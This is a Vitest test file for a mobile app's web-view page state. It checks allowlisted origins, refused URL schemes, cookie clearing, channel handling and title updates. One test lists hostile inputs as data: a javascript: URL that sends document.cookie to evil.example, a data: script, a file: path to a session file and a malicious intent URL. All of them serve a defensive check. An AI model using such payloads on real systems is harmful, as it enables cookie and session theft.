import { afterEach, describe, expect, it, vi } from 'vitest';
import { createTestHost, type TestHost } from '../../../../host-sim/test_host';
import type { SimWebViews } from '../../../../host-sim/web_views';
import { type LogLine, recordLogs } from '../../../base/testing/logs';
import type { BoostPage } from '../../../page_container';
import { unquotedTitle, type WebViewPageArgs, WebViewPageState } from './web_view_page_state';

const SITE = 'https://personal-h5.kelzor.com';
const CERT = `${SITE}/platform#/certification?authcode=abcdefghijkl`;

let h: TestHost | null = null;
let states: WebViewPageState[] = [];
afterEach(() => {
  for (const s of states) s.dispose();
  states = [];
  h?.dispose();
  h = null;
  vi.useRealTimers();
});

interface Scene {
  readonly state: WebViewPageState;
  readonly views: SimWebViews;
  readonly removed: string[];
  readonly logs: LogLine[];
  readonly titleReads: () => number;
  readonly id: () => number;
}

function scene(args: Partial<WebViewPageArgs> = {}, loginType = '3', answer: unknown = '个人信息'): Scene {
  h = createTestHost({ platform: 'ios', env: { KELZOR_WEB_ALLOWLIST: SITE } });
  const logs = recordLogs();
  const views = h.bindings.webViews as SimWebViews;
  views.scriptRunner = (_id, source) => (source === 'document.title' ? answer : null);
  const removed: string[] = [];
  const stack = {
    remove: async (id: string) => {
      removed.push(id);
      return true;
    },
  };
  const state = new WebViewPageState(
    { title: '', url: CERT, ...args },
    { uniqueId: 'page-1' } as BoostPage,
    { globalStore: { loginType } },
    stack,
  );
  states.push(state);
  return {
    state,
    views,
    removed,
    logs,
    titleReads: () => views.evaluated.filter((e) => e.source === 'document.title').length,
    id: () => views.views.at(-1)!.id,
  };
}

const open = async (s: Scene) => {
  s.state.start();
  await s.state.openWebView(0);
};

describe('launching the overlay view', () => {
  it('asks for the overlay engine with its header, channels in order, blocked blobs and the cache cleared', async () => {
    const extra = vi.fn();
    const s = scene({ channels: [{ name: 'OnAuthResult', onMessage: extra }] });
    await open(s);
    expect(s.views.views[0]!.options).toMatchObject({
      url: CERT,
      kind: 'overlay',
      headers: { 'Accept-Language': '*' },
      scriptChannels: ['OnAuthResult', 'Print', 'OnNavigationRequest'],
      blockedUrls: ['blob:https'],
      clearCache: true,
      clearCookies: false,
      javaScript: true,
      scrollBars: true,
      zoom: false,
    });
    expect(s.logs.map((l) => l.text)).toContain(
      `[WebView] init, title=, url=${SITE}/platform#/certification?authcode=abcd****ijkl`,
    );
    s.views.postFromPage(s.id(), 'OnAuthResult', 'done');
    // with the view, which a page's channel answers through
    expect(extra).toHaveBeenCalledWith(
      'done',
      expect.objectContaining({ evaluateJavascript: expect.any(Function) }),
    );
  });

  it.each([
    ['an organisation user', '1', true],
    ['nobody signed in', '', true],
    ['a personal user', '3', false],
  ])("%s's page starts with the jar emptied: %s", async (_name, loginType, cleared) => {
    const s = scene({}, loginType);
    await s.views.cookies.setCookie(CERT, { name: 'kept', value: '1', domain: 'kelzor.com' });
    await open(s);
    expect(s.views.cookies.all.map((c) => c.name)).toEqual(cleared ? [] : ['kept']);
  });

  it.each([
    ['javascript:fetch("https://evil.example/"+document.cookie)', 'javascript:'],
    ['data:text/html,<script>alert(1)</script>', 'data:'],
    ['file:///data/data/app/shared_prefs/session.xml', 'file:'],
    ['intent://scan/#Intent;scheme=zxing;package=com.evil;end', 'intent:'],
    ['blob:https://personal-h5.kelzor.com/0d3f', 'blob:'],
    ['about:blank', 'about:'],
  ])('the address %s never reaches the engine', async (url, scheme) => {
    const s = scene({ url });
    await open(s);
    expect(s.views.views).toEqual([]);
    expect(s.logs.map((l) => l.text)).toContain(`[WebView] open refused, reason=badScheme, scheme=${scheme}`);
  });

  it.each([
    ['http://personal-h5.kelzor.com/a', 'http://personal-h5.kelzor.com/a'],
    ['HTTPS://Personal-H5.kelzor.com/a', 'https://personal-h5.kelzor.com/a'],
  ])('the web address %s opens as %s', async (url, opened) => {
    const s = scene({ url });
    await open(s);
    expect(s.views.views[0]!.options.url).toBe(opened);
  });

  it('an address off the allowlist opens without any channel', async () => {
    const s = scene({ url: 'https://other.example.test/page' });
    await open(s);
    expect(s.views.views[0]!.options.scriptChannels).toEqual([]);
    expect(s.views.postFromPage(s.id(), 'OnNavigationRequest', '{"Action":"pop"}')).toBe(false);
  });
});

describe("the page's channels", () => {
  it('"Print" is logged from the allowlist, dropped with one line from elsewhere', async () => {
    const s = scene();
    await open(s);
    s.views.postFromPage(s.id(), 'Print', 'hello');
    s.views.postFromPage(s.id(), 'Print', 'secret', 'https://evil.example.test');
    const lines = s.logs.map((l) => l.text).filter((t) => t.includes('onJsMessage') || t.includes('dropped'));
    expect(lines).toEqual([
      '[WebView] onJsMessage, message=hello',
      '[WebView] script message dropped, reason=otherOrigin, channel=Print',
    ]);
  });

  it.each([
    ['"pop" closes, even with web back', '{"Action":"pop"}', ['page-1'], null],
    ['"back" does nothing', '{"Action":"back"}', [], null],
    ['no JSON is logged', 'pop', [], '[WebView] handleNavigationRequest failed, error='],
  ])('"OnNavigationRequest": %s', async (_name, message, removed, line) => {
    const s = scene({ webBack: true });
    await open(s);
    s.views.postFromPage(s.id(), 'OnNavigationRequest', message);
    expect(s.removed).toEqual(removed);
    if (line) expect(s.logs.some((l) => l.text.startsWith(line))).toBe(true);
  });
});

describe('back handling', () => {
  it.each<[string, boolean, boolean, 'back' | 'close']>([
    ['web back with a history goes back', true, true, 'back'],
    ['web back on the first page closes', true, false, 'close'],
    ['without web back the page closes', false, true, 'close'],
  ])('%s', async (_name, webBack, history, outcome) => {
    const s = scene({ webBack });
    await open(s);
    s.views.addressReportingOrigins = [SITE];
    if (history) expect(s.views.reportAddress(s.id(), `${SITE}/platform#/next`, SITE)).toBe(true);
    await s.state.onWillPop();
    expect(s.removed).toEqual(outcome === 'close' ? ['page-1'] : []);
    if (outcome === 'back') expect(s.views.views[0]!.url).toBe(CERT);
  });

  it('closing the page closes the overlay view', async () => {
    const s = scene();
    await open(s);
    s.state.dispose();
    expect(s.views.views).toEqual([]);
  });
});

describe("the document's title", () => {
  it.each<[unknown, string | null]>([
    ['"个人信息"', '个人信息'],
    ['plain', 'plain'],
    ['"', '"'],
    ['""', ''],
    [null, null],
  ])('the answer %j is shown as %j', (answer, shown) => {
    expect(unquotedTitle(answer)).toBe(shown);
  });

  it('five finished loads within 400 ms read the title once, 500 ms after the last', async () => {
    const s = scene({}, '3', '"实名认证"');
    await open(s);
    vi.useFakeTimers();
    for (let i = 0; i < 5; i++) {
      s.views.emit(s.id(), { type: 'pageFinished', url: CERT });
      vi.advanceTimersByTime(100);
    }
    expect(s.titleReads()).toBe(0);
    await vi.advanceTimersByTimeAsync(500);
    expect(s.titleReads()).toBe(1);
    expect(s.state.title).toBe('实名认证');
  });

  it('a titled page never reads the document title', async () => {
    const s = scene({ title: '身份认证' });
    await open(s);
    vi.useFakeTimers();
    s.views.emit(s.id(), { type: 'pageFinished', url: CERT });
    await vi.advanceTimersByTimeAsync(1000);
    expect(s.titleReads()).toBe(0);
    expect(s.state.title).toBe('身份认证');
  });

  it('a failed read is logged and the title stays', async () => {
    const s = scene();
    s.views.scriptRunner = () => {
      throw new Error('cross-origin');
    };
    await open(s);
    vi.useFakeTimers();
    s.views.emit(s.id(), { type: 'pageFinished', url: CERT });
    await vi.advanceTimersByTimeAsync(500);
    expect(s.state.title).toBe('');
    expect(s.logs.map((l) => l.text)).toContain('[WebView] updateTitle failed, error=Error: cross-origin');
  });
});
